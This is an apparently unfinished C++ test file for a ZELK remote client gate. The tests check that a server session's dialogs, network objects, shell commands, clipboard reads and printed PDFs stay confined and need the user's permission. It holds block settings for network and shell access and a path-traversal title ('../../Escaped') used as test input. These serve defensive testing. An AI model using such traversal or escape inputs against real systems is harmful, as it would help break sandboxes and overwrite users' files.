// The form of a server session's program that is up, waiting for the
// user (the gate names it "From SESSION on SERVER: ..."); null when none
// is.
TForm* ProgramFormUp() {
  for (TForm* form : TForm::AllForms())
    if (form->IsVisible() && form->GetDescriptor().rfind("From ", 0) == 0) return form;
  return nullptr;
}

// A server session's boxes and dialogs hold nothing but that session: no
// modal run holds the application while one is up, the user's own session
// runs lines meanwhile, and the session waits for the answer, which
// reaches its program as a modal run's would.  Each names the session and
// its server.  Every kind a program can raise: the MsgBox, the file,
// folder and colour dialogs, the print and page-setup dialogs, and the
// dialogs objects show for a file not named.
TEST(RemoteClientGate, AProgramsBoxesAndDialogsHoldOnlyItsSession) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  // The real boxes, not the test's stand-in.
  s.h.frontEnd.messageBox = ShowApplicationMessageBox;
  const PrintDialogRunner oldRunner = SetPrintDialogRunner(nullptr);
  ModalRunWatch modal;
  std::ofstream(s.library + "/chosen.txt") << "chosen";
  const std::string chosen = fs::canonical(s.library).string() + "/chosen.txt";
  struct Case {
    std::string make, show;                 // the program's lines
    std::function<void(TForm&)> answer;     // what the user does in the form
    std::string check, shows;               // a line after, and what it shows
  };
  const auto press = [](int32_t result) { return [result](TForm& form) { form.ModalResult = result; }; };
  const Case cases[] = {
      {"'M' ⎕WI 'New' 'MsgBox' ('caption' 'ZELK') ('text' 'Your session has ended.') ('style' 3)",
       "X←'M' ⎕WI 'Show'",
       [](TForm& form) {
         auto& box = dynamic_cast<TMessageBox&>(form);
         box.HandleNotification(msgbox::kAnswerNo, nullptr);
       },
       "X", "7\n"},
      {"'O' ⎕WI 'New' 'OpenFile' ('file' '" + s.library + "/')", "X←'O' ⎕WI 'Show'",
       [](TForm& form) {
         auto& dialog = dynamic_cast<TFileDialogForm&>(form);
         dialog.SelectName("chosen.txt");
         dialog.Confirm();
       },
       "X,⍴'O' ⎕WI 'file'", "1 " + std::to_string(ColonFromPosix(chosen).size()) + "\n"},
      {"'S' ⎕WI 'New' 'SaveFile'", "X←'S' ⎕WI 'Show'",
       [](TForm& form) { dynamic_cast<TFileDialogForm&>(form).Cancel(); }, "X", "0\n"},
      {"'D' ⎕WI 'New' 'ChooseDir' ('directory' '" + s.library + "')", "X←'D' ⎕WI 'Show'",
       [](TForm& form) { dynamic_cast<TFileDialogForm&>(form).Confirm(); }, "X", "1\n"},
      {"'C' ⎕WI 'New' 'ChooseColor'", "X←'C' ⎕WI 'Show'",
       [](TForm& form) {
         auto& dialog = dynamic_cast<TColourForm&>(form);
         dialog.SetColour(0x0000FF);
         dialog.ModalResult = 1;
       },
       "X,'C' ⎕WI 'colour'", "1 255 ¯1\n"},
      {"'P' ⎕WI 'New' 'Printer'", "'P' ⎕WI 'setup'",
       [](TForm& form) {
         auto& dialog = dynamic_cast<TPrintDialogForm&>(form);
         dialog.Orientation()->SetItemIndex(1);
         dialog.Accept();
       },
       "'P' ⎕WI 'orientation'", "1\n"},
      {"", "'P' ⎕WI 'job'", press(2), "'P' ⎕WI 'copies'", "1\n"},
      {"'F' ⎕WI 'New' 'Form' ('visible' 0) ⋄ 'F.R' ⎕WI 'New' 'RichEdit'", "'F.R' ⎕WI 'load' ''", press(2),
       "⍴'F.R' ⎕WI 'text'", "0\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.show);
    if (!c.make.empty()) {
      ASSERT_TRUE(s.Line(c.make)) << s.Text();
      ASSERT_FALSE(Contains(s.After(c.make), "ERROR")) << s.Text();
    }
    s.Submit(c.show);
    ASSERT_TRUE(s.h.RunUntil([&] { return ProgramFormUp() != nullptr || modal.Came(); })) << s.Text();
    ASSERT_FALSE(modal.Came()) << "a modal run held the application";
    TForm* form = ProgramFormUp();
    EXPECT_EQ(LApplication::ModalDepth(), 0u);
    EXPECT_FALSE(form->IsModalWindow());
    EXPECT_NE(form->GetDescriptor().find(s.window->GetDescriptor() + " on 127.0.0.1 port " +
                                         std::to_string(s.server.port())),
              std::string::npos)
        << form->GetDescriptor();
    ASSERT_TRUE(s.LocalLine("2×21")) << s.h.SessionText();
    EXPECT_TRUE(Contains(s.h.SessionText(), "2×21\n42\n")) << s.h.SessionText();
    EXPECT_FALSE(s.Done(0)) << s.Text();
    c.answer(*form);
    ASSERT_TRUE(s.Done()) << s.Text();
    EXPECT_FALSE(Contains(s.Answer(), "ERROR")) << s.Text();
    ASSERT_TRUE(s.Line(c.check)) << s.Text();
    EXPECT_EQ(s.After(c.check), c.shows + "      \n") << s.Text();
    EXPECT_TRUE(s.h.RunUntil([] { return ProgramFormUp() == nullptr; }));
  }
  EXPECT_TRUE(s.h.boxes.empty());
  SetPrintDialogRunner(oldRunner);
}

// A box that holds its session can always be left without answering it:
// the session's interrupt (the box's own button, Command-period in it, or
// from the session) takes it away and the program stops; closing the
// session takes it away with the session.  Box after box answered at once
// comes at a pace, which the session's next wait for a line ends.
TEST(RemoteClientGate, AProgramsBoxIsLeftByInterruptingOrClosingItsSession) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  s.h.frontEnd.messageBox = ShowApplicationMessageBox;
  ModalRunWatch modal;
  ClientGate& gate = *s.task->Gate();
  ASSERT_TRUE(s.Line("'M' ⎕WI 'New' 'MsgBox' ('caption' 'ZELK') ('text' 'Click OK.')")) << s.Text();
  ASSERT_TRUE(s.Line("⎕FX 'LOOP' 'L:X←''M'' ⎕WI ''Show''' '→L'")) << s.Text();

  s.Submit("LOOP");
  ASSERT_TRUE(s.h.RunUntil([&] { return ProgramFormUp() != nullptr || modal.Came(); })) << s.Text();
  ASSERT_FALSE(modal.Came()) << "a modal run held the application";
  // Answered at once: the next box waits.
  ProgramFormUp()->ModalResult = msgbox::kAnswerOk;
  ASSERT_TRUE(s.h.RunUntil([&] { return gate.ProgramFormPace().ShowAt() != 0; })) << s.Text();
  ASSERT_TRUE(s.h.RunUntil([] { return ProgramFormUp() != nullptr; })) << s.Text();
  // Command-period in the box interrupts the session.
  PostKeyTo(ProgramFormUp()->GetSystemWindow(), os::keycode::kPeriod, os::modifier::kCommand);
  ASSERT_TRUE(s.Done()) << s.Text();
  EXPECT_TRUE(Contains(s.Answer(), "INTERRUPT")) << s.Text();
  EXPECT_TRUE(s.h.RunUntil([] { return ProgramFormUp() == nullptr; }));
  // The box's own button interrupts the session too.
  s.Submit("LOOP");
  ASSERT_TRUE(s.h.RunUntil([] { return ProgramFormUp() != nullptr; })) << s.Text();
  TForm* box = ProgramFormUp();
  TButton* interrupt = nullptr;
  for (LPane* pane : box->GetSubPanes())
    if (auto* button = dynamic_cast<TButton*>(pane); button && button->Caption.Get() == kInterruptSessionCaption)
      interrupt = button;
  ASSERT_NE(interrupt, nullptr);
  interrupt->FireClick();
  ASSERT_TRUE(s.Done()) << s.Text();
  EXPECT_TRUE(Contains(s.Answer(), "INTERRUPT")) << s.Text();
  EXPECT_TRUE(s.h.RunUntil([] { return ProgramFormUp() == nullptr; }));
  // Waiting for a line again, its next box comes at once.
  EXPECT_EQ(gate.ProgramFormPace().ShowAt(), 0u);

  // Closing the session while its box is up.
  s.CloseWhileUp("LOOP", ProgramFormUp);
}

// A failure a server session's program meets after its request (a job its
// printer did not take, told when the line ends) comes in a box that holds
// nothing and is named as the session's: one at a time, the rest waiting
// for it, and past a few more only in the log.
TEST(RemoteClientGate, AServerSessionsNoticesHoldNothing) {
  GateSession s;
  const HomeFolder home(s.h.home.path());
  ASSERT_TRUE(s.Open()) << s.Failure();
  fs::create_directories(s.h.home.path() + "/Documents");
  s.h.frontEnd.messageBox = ShowApplicationMessageBox;
  ModalRunWatch modal;
  const PrintDialogRunner oldRunner = SetPrintDialogRunner([](TPrintSpecification& record, bool) {
    record.settings.destination = "no-such-printer-here";
    return true;
  });
  ASSERT_TRUE(s.Line("'P' ⎕WI 'New' 'Printer' ⋄ 'P' ⎕WI 'job'")) << s.Text();
  SetPrintDialogRunner(oldRunner);
  const auto formsUp = [] {
    int n = 0;
    for (TForm* form : TForm::AllForms())
      if (form->IsVisible() && form->GetDescriptor().rfind("From ", 0) == 0) ++n;
    return n;
  };
  constexpr int kJobs = int(ClientGate::kMostNoticesWaiting) + 3;
  for (int i = 0; i < kJobs; ++i) ASSERT_TRUE(s.Line("'P' ⎕WI 'print' 'Page'")) << s.Text();
  ASSERT_TRUE(s.h.RunUntil([&] { return formsUp() == 1 || modal.Came(); })) << s.Text();
  ASSERT_FALSE(modal.Came()) << "a modal run held the application";
  TForm* notice = ProgramFormUp();
  EXPECT_NE(notice->GetDescriptor().find(": ZELK Error"), std::string::npos) << notice->GetDescriptor();
  EXPECT_EQ(LApplication::ModalDepth(), 0u);
  ASSERT_TRUE(s.LocalLine("2×21")) << s.h.SessionText();
  ASSERT_TRUE(s.Line("1+1")) << s.Text();
  EXPECT_EQ(formsUp(), 1);
  const auto notShown = [&] {
    return std::count_if(s.h.logs.begin(), s.h.logs.end(),
                         [](const std::string& line) { return Contains(line, "did not take the job"); });
  };
  EXPECT_EQ(notShown(), 2);
  // Answered, the next comes.
  notice->ModalResult = msgbox::kAnswerOk;
  ASSERT_TRUE(s.h.RunUntil([&] { return ProgramFormUp() != nullptr && ProgramFormUp() != notice; })) << s.Text();
  EXPECT_EQ(formsUp(), 1);
  EXPECT_TRUE(s.h.boxes.empty());
  ReleasePrinterFlag();
}

// The pace of a program's boxes: a box cleared at once keeps the next
// away, twice as long each time, up to a limit; one the user kept up, or
// the session's wait for a line, lets the next come at once.
TEST(RemoteClientGate, AProgramsBoxesComeAtAPace) {
  FormPace pace;
  EXPECT_EQ(pace.ShowAt(), 0u);
  uint64_t now = 100000;
  std::vector<uint64_t> quiet;
  for (int i = 0; i < 7; ++i) {
    pace.Answered(now, now + 100);
    quiet.push_back(pace.ShowAt() - (now + 100));
    now = pace.ShowAt();
  }
  EXPECT_EQ(quiet, (std::vector<uint64_t>{1000, 2000, 4000, 8000, 16000, 16000, 16000}));
  pace.Answered(now, now + FormPace::kGlanceMs);
  EXPECT_EQ(pace.ShowAt(), 0u);
  pace.Answered(now, now + 10);
  EXPECT_EQ(pace.ShowAt(), now + 10 + 1000);
  pace.SessionWaitsForInput();
  EXPECT_EQ(pace.ShowAt(), 0u);
}

// A program that asks again and again is not met with box after box: a
// refusal keeps the same question away for the rest of the line (at least
// a while), and "No for this session" for good; other kinds of question
// are still asked.
TEST(RemoteClientGate, RepeatedQuestionsComeAtAPace) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  s.h.frontEnd.settings.block.server_clipboard = "ask";
  s.h.frontEnd.settings.block.server_shell_commands = "ask";
  const std::string reads = "+/0=⊃¨'0' ⎕EA¨ 5⍴⊂'⍴''#'' ⎕WI ''text'''";
  s.h.boxAnswer = msgbox::kAnswerNo;
  ASSERT_TRUE(s.Line(reads)) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 1u);
  // A new line: asked again.
  ASSERT_TRUE(s.Line(reads)) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 2u);

  s.h.boxAnswer = AppHarness::kRefuseForSession;
  ASSERT_TRUE(s.Line(reads)) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 3u);
  s.h.boxAnswer = msgbox::kAnswerYes;
  for (int i = 0; i < 2; ++i) {
    ASSERT_TRUE(s.Line("'#' ⎕WI 'text'")) << s.Text();
    EXPECT_TRUE(Contains(s.After("'#' ⎕WI 'text'"), kRefused)) << s.Text();
  }
  EXPECT_EQ(s.h.boxes.size(), 3u);
  ASSERT_TRUE(s.Line(")HOST true")) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 4u);
  EXPECT_TRUE(Contains(s.h.boxes[3], "shell command")) << s.h.boxes[3];
}

// The client's loopback services, and every network the client reaches,
// are reached by a server session's objects only as the user allows: the
// network objects (Socket, HTTPClient, Sendmail, Getmail, Browser) are not
// made, nor an APL task opened on a server from here, until he does.
TEST(RemoteClientGate, TheNetworkIsReachedOnlyAsTheUserAllows) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  // A service listening on the client's loopback only.
  const int listener = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
  ASSERT_GE(listener, 0);
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  ASSERT_EQ(bind(listener, reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
  ASSERT_EQ(listen(listener, 8), 0);
  socklen_t length = sizeof address;
  getsockname(listener, reinterpret_cast<sockaddr*>(&address), &length);
  const std::string port = std::to_string(ntohs(address.sin_port));
  const auto connections = [&] {
    int n = 0;
    for (int fd; (fd = accept(listener, nullptr, nullptr)) >= 0; ++n) close(fd);
    return n;
  };
  qwi_test::LoopbackServer http;
  http.Start("http_test_server.py", {});
  ASSERT_GT(http.port, 0);

  const std::string refused[] = {
      "'S' ⎕WI 'New' 'Socket'",
      "'H' ⎕WI 'New' 'HTTPClient'",
      "'M' ⎕WI 'New' 'Sendmail' ('host' '127.0.0.1:" + port + "')",
      "'G' ⎕WI 'New' 'Getmail' ('host' '127.0.0.1:" + port + "')",
      "'F' ⎕WI 'New' 'Form' ('visible' 0) ⋄ 'F.B' ⎕WI 'New' 'Browser'",
      "'T' ⎕WI 'New' 'APL' ('host' '127.0.0.1') ('port' " + port + ") ('background' 1) ⋄ 'T' ⎕WI 'open'",
  };
  EXPECT_EQ(s.h.frontEnd.settings.block.server_network, "refuse");
  for (const std::string& line : refused) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_TRUE(Contains(s.After(line), kRefused)) << line << "\n" << s.Text();
  }
  // None of them was made.
  for (const char* name : {"S", "H", "M", "G", "F.B"}) {
    const std::string line = "'" + std::string(name) + "' ⎕WI 'class'";
    ASSERT_TRUE(s.Line(line)) << s.Text();
    EXPECT_TRUE(Contains(s.After(line), "LOGICAL UNIT NOT FOUND")) << line << "\n" << s.Text();
  }
  EXPECT_TRUE(s.h.RunUntil([] { return true; }, 0.2));
  EXPECT_EQ(connections(), 0);
  EXPECT_TRUE(s.h.boxes.empty());

  // Asked: the box names the object; No refuses.
  s.h.frontEnd.settings.block.server_network = "ask";
  s.h.boxAnswer = msgbox::kAnswerNo;
  ASSERT_TRUE(s.Line(refused[0])) << s.Text();
  EXPECT_TRUE(Contains(s.After(refused[0]), kRefused)) << s.Text();
  ASSERT_EQ(s.h.boxes.size(), 1u);
  EXPECT_TRUE(Contains(s.h.boxes[0], "make a Socket object")) << s.h.boxes[0];
  EXPECT_TRUE(Contains(s.h.boxes[0], "this computer's own")) << s.h.boxes[0];

  // Allowed: the socket reaches the loopback service, the client fetches.
  s.h.frontEnd.settings.block.server_network = "allow";
  const std::string open = "'S' ⎕WI 'New' 'Socket' ⋄ 'S' ⎕WI 'open' '127.0.0.1' " + port;
  ASSERT_TRUE(s.Line(open)) << s.Text();
  EXPECT_FALSE(Contains(s.After(open), "ERROR")) << s.Text();
  EXPECT_TRUE(s.h.RunUntil([&] { return connections() > 0; }));
  const std::string get = "'H' ⎕WI 'New' 'HTTPClient' ⋄ ⍴'H' ⎕WI 'get' 'http://127.0.0.1:" +
                          std::to_string(http.port) + "/hello'";
  ASSERT_TRUE(s.Line(get)) << s.Text();
  EXPECT_FALSE(Contains(s.After(get), "ERROR")) << s.Text();
  EXPECT_EQ(s.h.boxes.size(), 1u);
  ASSERT_TRUE(s.Line("'S' ⎕WI 'Delete'"));
  http.Stop();
  close(listener);
}

// A server session's printed pages stay inside the folders its files
// reach: with no file named, the PDF goes to the Documents folder there,
// never to the user's home folder, whether a Printer object or ⎕HC printed
// them; a job the printer does not take keeps its pages there too.
TEST(RemoteClientGate, PrintedPagesOfAServerSessionStayInsideItsFolders) {
  GateSession s;
  const HomeFolder home(s.h.home.path());
  const TPrintSpecification savedSpec = AppPrintSpec();
  AppPrintSpec() = TPrintSpecification{};
  ASSERT_TRUE(s.Open()) << s.Failure();
  const std::string documents = s.h.home.path() + "/Documents";
  fs::create_directories(documents);
  const std::string homePdf = s.h.home.path() + "/ZELK print.pdf";

  ASSERT_TRUE(s.Line("'P' ⎕WI 'New' 'Printer' ⋄ 'P' ⎕WI 'print' 'Server page'")) << s.Text();
  EXPECT_FALSE(fs::exists(homePdf));
  ASSERT_TRUE(fs::exists(documents + "/ZELK print.pdf")) << s.Text();
  EXPECT_TRUE(Contains(test::PdfText(documents + "/ZELK print.pdf"), "Server page"));
  // A local session's job still goes to the home folder.
  ASSERT_TRUE(s.LocalLine("'P' ⎕WI 'New' 'Printer' ⋄ 'P' ⎕WI 'print' 'Local page'"));
  ASSERT_TRUE(fs::exists(homePdf));
  EXPECT_TRUE(Contains(test::PdfText(homePdf), "Local page"));
  // The session printed with ⎕HC goes there too.
  InstallPrinting(s.h.frontEnd);
  fs::remove(documents + "/ZELK print.pdf");
  for (const char* line : {"⎕HC 1", "'Session page'", "⎕HC 0"}) ASSERT_TRUE(s.Line(line)) << s.Text();
  ASSERT_TRUE(fs::exists(documents + "/ZELK print.pdf")) << s.Text();
  EXPECT_TRUE(Contains(test::PdfText(documents + "/ZELK print.pdf"), "Session page"));
  EXPECT_TRUE(Contains(test::PdfText(homePdf), "Local page"));

  // The user picks a printer in the session's print dialog.
  const PrintDialogRunner oldRunner = SetPrintDialogRunner([](TPrintSpecification& record, bool) {
    record.settings.destination = "no-such-printer-here";
    return true;
  });
  ASSERT_TRUE(s.Line("'P' ⎕WI 'job'")) << s.Text();
  SetPrintDialogRunner(oldRunner);
  ASSERT_TRUE(s.Line("'P' ⎕WI 'print' 'Kept page'")) << s.Text();
  ASSERT_TRUE(s.h.RunUntil([&] { return !s.h.boxes.empty(); }));
  EXPECT_TRUE(Contains(s.h.boxes.back(), "kept in " + fs::canonical(documents).string() + "/")) << s.h.boxes.back();
  for (const auto& entry : fs::directory_iterator(s.h.home.path()))
    EXPECT_FALSE(Contains(entry.path().filename().string(), "not printed")) << entry.path();
  // The job's title names the file its pages are kept in: a title that is
  // a path leads nowhere out of that folder.
  ASSERT_TRUE(s.Line("'F' ⎕WI 'New' 'Form' ⋄ 'F.R' ⎕WI 'New' 'RichEdit' ⋄ 'F.R' ⎕WI 'text' 'Escaped page'"));
  ASSERT_TRUE(s.Line("'F.R' ⎕WI 'print' '../../Escaped'")) << s.Text();
  EXPECT_TRUE(fs::exists(documents + "/..-..-Escaped (not printed).pdf")) << s.Text();
  for (const std::string& folder : {s.h.home.path(), fs::path(s.h.home.path()).parent_path().string()})
    for (const auto& entry : fs::directory_iterator(folder))
      EXPECT_FALSE(Contains(entry.path().filename().string(), "Escaped")) << entry.path();

  AppPrintSpec() = savedSpec;
  ReleasePrinterFlag();
}

// The file where a server session's pages go when no file was named
// (Documents/ZELK print.pdf) may be the user's own: no road that prints
// for the session (a Printer object's job, ⎕HC, a Chart's and a RichEdit's
// print) replaces it, nor any other file there.  Each job takes a name no
// file has, and its file is the session's in the client's record.
TEST(RemoteClientGate, AServerSessionsPagesReplaceNothingOfTheUsers) {
  GateSession s;
  const HomeFolder home(s.h.home.path());
  const TPrintSpecification savedSpec = AppPrintSpec();
  AppPrintSpec() = TPrintSpecification{};
  ASSERT_TRUE(s.Open()) << s.Failure();
  InstallPrinting(s.h.frontEnd);
  const std::string documents = s.h.home.path() + "/Documents";
  fs::create_directories(documents);
  const std::string users = "the user's own pdf";
  std::ofstream(documents + "/ZELK print.pdf") << users;
  std::ofstream(documents + "/ZELK print 2.pdf") << users;
  const std::string record = s.h.frontEnd.settings.folders.preferences + "/" + kServerMadeFilesName;
  const std::string server = "127.0.0.1 port " + std::to_string(s.server.port());
  struct Road {
    const char* name;
    std::vector<std::string> lines;
    const char* text;  // on the page
  };
  const Road roads[] = {
      {"a Printer object", {"'P' ⎕WI 'New' 'Printer' ⋄ 'P' ⎕WI 'print' 'Printer page' ⋄ 'P' ⎕WI 'close'"},
       "Printer page"},
      {"⎕HC", {"⎕HC 1", "'Session page'", "⎕HC 0"}, "Session page"},
      {"a Chart", {"'F' ⎕WI 'New' 'Form' ⋄ 'F.C' ⎕WI 'New' 'Chart' ('where' 0 0 10 10)", "'F.C' ⎕WI 'print'"},
       nullptr},
      {"a RichEdit",
       {"'F.R' ⎕WI 'New' 'RichEdit' ('where' 0 0 5 20) ⋄ 'F.R' ⎕WI 'text' 'Rich page'", "'F.R' ⎕WI 'print'"},
       "Rich page"},
  };
  for (const Road& road : roads) {
    SCOPED_TRACE(road.name);
    const std::set<std::string> before = NamesIn(documents);
    for (const std::string& line : road.lines) {
      ASSERT_TRUE(s.Line(line)) << s.Text();
      EXPECT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
    }
    std::vector<std::string> made;
    for (const std::string& name : NamesIn(documents))
      if (!before.count(name)) made.push_back(name);
    ASSERT_EQ(made.size(), 1u) << s.Text();
    EXPECT_TRUE(made[0].starts_with("ZELK print ") && made[0].ends_with(".pdf")) << made[0];
    const std::string pdf = documents + "/" + made[0];
    if (road.text != nullptr) EXPECT_TRUE(Contains(test::PdfText(pdf), road.text)) << made[0];
    EXPECT_EQ(ServerThatMadeFile(record, pdf), server) << made[0];
    EXPECT_EQ(FileText(documents + "/ZELK print.pdf"), users);
    EXPECT_EQ(FileText(documents + "/ZELK print 2.pdf"), users);
  }
  AppPrintSpec() = savedSpec;
  ReleasePrinterFlag();
}

// A server session's print dialog proposes a new file of its own folder,
// never the user's; the pages of a job accepted so go to a free name each
// time.  A file of the user's named in it is never written unless his
// setting allows, asked about at every job to it, since what he put there
// since is his.
TEST(RemoteClientGate, AServerSessionsPrintDialogOffersAFileOfItsOwn) {
  GateSession s;
  const HomeFolder home(s.h.home.path());
  const TPrintSpecification savedSpec = AppPrintSpec();
  AppPrintSpec() = TPrintSpecification{};
  ASSERT_TRUE(s.Open()) << s.Failure();
  InstallPrinting(s.h.frontEnd);
  const std::string documents = fs::canonical(s.h.home.path()).string() + "/Documents";
  fs::create_directories(documents);
  const std::string users = "the user's own pdf";
  const std::string homePdf = fs::canonical(s.h.home.path()).string() + "/ZELK print.pdf";
  const std::string userPdf = documents + "/ZELK print.pdf";
  std::ofstream(homePdf) << users;
  std::ofstream(userPdf) << users;
  std::vector<std::string> shown;
  std::string answer;  // the file the user names; empty: the one proposed
  const PrintDialogRunner oldRunner = SetPrintDialogRunner([&](TPrintSpecification& record, bool) {
    shown.push_back(record.settings.pdfPath);
    if (!answer.empty()) record.settings.pdfPath = answer;
    return true;
  });
  const auto job = [&](const std::string& setting, const std::string& named) {
    s.h.frontEnd.settings.block.server_user_files = setting;
    answer = named;
    s.h.boxes.clear();
    shown.clear();
    EXPECT_TRUE(s.Line("'P' ⎕WI 'New' 'Printer' ⋄ J←'P' ⎕WI 'job'")) << s.Text();
    EXPECT_TRUE(s.Line("J")) << s.Text();
    return s.After("J");
  };
  const auto print = [&](const std::string& text) {
    EXPECT_TRUE(s.Line("'P' ⎕WI 'print' '" + text + "' ⋄ 'P' ⎕WI 'close'")) << s.Text();
  };

  // Proposed: a free name in Documents; accepted so, each job takes one.
  EXPECT_EQ(job("refuse", ""), "1\n      \n");
  ASSERT_EQ(shown.size(), 1u);
  EXPECT_EQ(shown[0], documents + "/ZELK print 2.pdf");
  print("first");
  print("second");
  EXPECT_TRUE(Contains(test::PdfText(documents + "/ZELK print 2.pdf"), "first"));
  EXPECT_TRUE(Contains(test::PdfText(documents + "/ZELK print 3.pdf"), "second"));

  // The user's file named: at refuse, and outside the folders whatever the
  // setting, its jobs write nothing of his; allowed, it is replaced.
  job("refuse", userPdf);
  print("refused");
  EXPECT_EQ(FileText(userPdf), users);
  job("allow", homePdf);
  print("outside");
  EXPECT_EQ(FileText(userPdf), users);
  EXPECT_EQ(FileText(homePdf), users);
  // Named again and allowed, then the user puts a file of his there: at
  // refuse the next job to it does not replace it.
  EXPECT_EQ(job("allow", userPdf), "1\n      \n");
  fs::remove(userPdf);
  std::ofstream(userPdf) << users;
  s.h.frontEnd.settings.block.server_user_files = "refuse";
  print("again");
  EXPECT_EQ(FileText(userPdf), users);
  EXPECT_EQ(FileText(homePdf), users);

  SetPrintDialogRunner(oldRunner);
  AppPrintSpec() = savedSpec;
  ReleasePrinterFlag();
}

// The print settings are the user's in his own sessions and a server
// session's in its own: what a server session's Printer object sets
// (orientation, copies, the choices of its page-setup and print dialogs)
// and what its dialogs show stay with that session, and its jobs, ⎕HC's
// too, never write the file the user named for his own pages.
TEST(RemoteClientGate, AServerSessionsPrintSettingsStayItsOwn) {
  GateSession s;
  const HomeFolder home(s.h.home.path());
  const TPrintSpecification savedSpec = AppPrintSpec();
  ASSERT_TRUE(s.Open()) << s.Failure();
  InstallPrinting(s.h.frontEnd);
  const std::string documents = s.h.home.path() + "/Documents";
  fs::create_directories(documents);
  fs::create_directories(s.outside + "/mine");
  // The user printed to a file of his own, in portrait, on A4.
  const std::string userPdf = s.outside + "/mine/user.pdf";
  std::ofstream(userPdf) << "the user's own pages";
  TPrintSpecification& user = AppPrintSpec();
  user = TPrintSpecification{};
  user.settings.pdfPath = userPdf;
  const TPrintSpecification before = user;
  const auto userSettingsKept = [&] {
    return user.pageFormat == before.pageFormat && user.settings.destination == before.settings.destination &&
           user.settings.pdfPath == before.settings.pdfPath && user.settings.copies == before.settings.copies;
  };
  // The first page's width and height in points, as "595 x 842".
  const auto pageSize = [](const std::string& pdf) {
    const std::string info = test::CommandOutput("pdfinfo '" + pdf + "' 2>/dev/null");
    const size_t at = info.find_first_not_of(' ', info.find("Page size:") + 10);
    return at == std::string::npos ? std::string() : info.substr(at, info.find(" pts", at) - at);
  };
  // What the dialogs are shown, and what the user answers in them.
  std::vector<TPrintSpecification> shown;
  const PrintDialogRunner oldRunner = SetPrintDialogRunner([&](TPrintSpecification& record, bool pageSetup) {
    shown.push_back(record);
    if (pageSetup) {
      record.pageFormat.paper = "Letter";
      record.pageFormat.paperWidth = 612;
      record.pageFormat.paperHeight = 792;
    } else {
      record.settings.copies = 5;
    }
    return true;
  });

  // Set by the server session's program: its own record only.
  for (const char* line : {"'P' ⎕WI 'New' 'Printer'", "'P' ⎕WI 'orientation' 1", "'P' ⎕WI 'copies' 3",
                           "'P' ⎕WI 'job'", "'P' ⎕WI 'setup'", "'P' ⎕WI 'copies'", "'P' ⎕WI 'size'",
                           "'P' ⎕WI 'print' 'Server page'", "'P' ⎕WI 'close'"}) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  EXPECT_TRUE(userSettingsKept());
  ASSERT_EQ(shown.size(), 2u);
  // The dialogs showed the session's settings, never the user's file.
  EXPECT_EQ(shown[0].settings.copies, 3);
  EXPECT_TRUE(shown[0].pageFormat.Landscape());
  EXPECT_EQ(shown[0].settings.pdfPath, fs::canonical(documents).string() + "/ZELK print.pdf");
  EXPECT_EQ(shown[1].settings.copies, 5);
  EXPECT_EQ(s.After("'P' ⎕WI 'copies'"), "5\n      \n") << s.Text();
  // Landscape Letter, 612 by 792 points, in the object's units (16 points
  // down, 8 across).
  EXPECT_EQ(s.After("'P' ⎕WI 'size'"), "38.25 99\n      \n") << s.Text();
  EXPECT_TRUE(FileText(userPdf) == "the user's own pages") << "the user's file was written over";
  const std::string serverPdf = documents + "/ZELK print.pdf";
  ASSERT_TRUE(fs::exists(serverPdf)) << s.Text();
  EXPECT_TRUE(Contains(test::PdfText(serverPdf), "Server page"));
  EXPECT_EQ(pageSize(serverPdf), "792 x 612");

  // The session's ⎕HC prints as its own record says, beside its other pages.
  fs::remove(serverPdf);
  for (const char* line : {"⎕HC 1", "'Session page'", "⎕HC 0"}) ASSERT_TRUE(s.Line(line)) << s.Text();
  ASSERT_TRUE(fs::exists(serverPdf)) << s.Text();
  EXPECT_EQ(pageSize(serverPdf), "792 x 612");
  EXPECT_TRUE(FileText(userPdf) == "the user's own pages") << "the user's file was written over";

  // The user's own session prints as he set it: portrait A4, beside his
  // file (a job that shows no dialog replaces no file), and says where.
  for (const char* line : {"'Q' ⎕WI 'New' 'Printer'", "'Q' ⎕WI 'size'", "'Q' ⎕WI 'print' 'Local page'",
                           "'Q' ⎕WI 'close'"})
    ASSERT_TRUE(s.LocalLine(line)) << line;
  EXPECT_TRUE(Contains(s.h.SessionText(), "      'Q' ⎕WI 'size'\n52.625 74.375\n")) << s.h.SessionText();
  EXPECT_FALSE(Contains(s.h.SessionText(), "ERROR")) << s.h.SessionText();
  EXPECT_TRUE(userSettingsKept());
  const std::string besideUsers = s.outside + "/mine/user 2.pdf";
  EXPECT_TRUE(Contains(s.h.SessionText(), "The pages went to " + besideUsers)) << s.h.SessionText();
  EXPECT_TRUE(FileText(userPdf) == "the user's own pages") << "the user's file was written over";
  EXPECT_TRUE(Contains(test::PdfText(besideUsers), "Local page"));
  EXPECT_EQ(pageSize(besideUsers), "595 x 842");

  SetPrintDialogRunner(oldRunner);
  AppPrintSpec() = savedSpec;
  ReleasePrinterFlag();
}

// The printer objects of the user's own sessions share the printer's
// font, colour and title; a server session's object has its own, so that
// the user's printer object neither prints in the server's font nor reads
// its title.
TEST(RemoteClientGate, AServerSessionsPrinterObjectKeepsItsFontAndTitleToItself) {
  GateSession s;
  const HomeFolder home(s.h.home.path());
  ASSERT_TRUE(s.Open()) << s.Failure();
  fs::create_directories(s.h.home.path() + "/Documents");
  const auto userSees = [&] {
    const size_t from = s.h.SessionText().size();
    for (const char* line : {"'Q' ⎕WI 'font'", "'Q' ⎕WI 'caption'"}) EXPECT_TRUE(s.LocalLine(line)) << line;
    return s.h.SessionText().substr(from);
  };
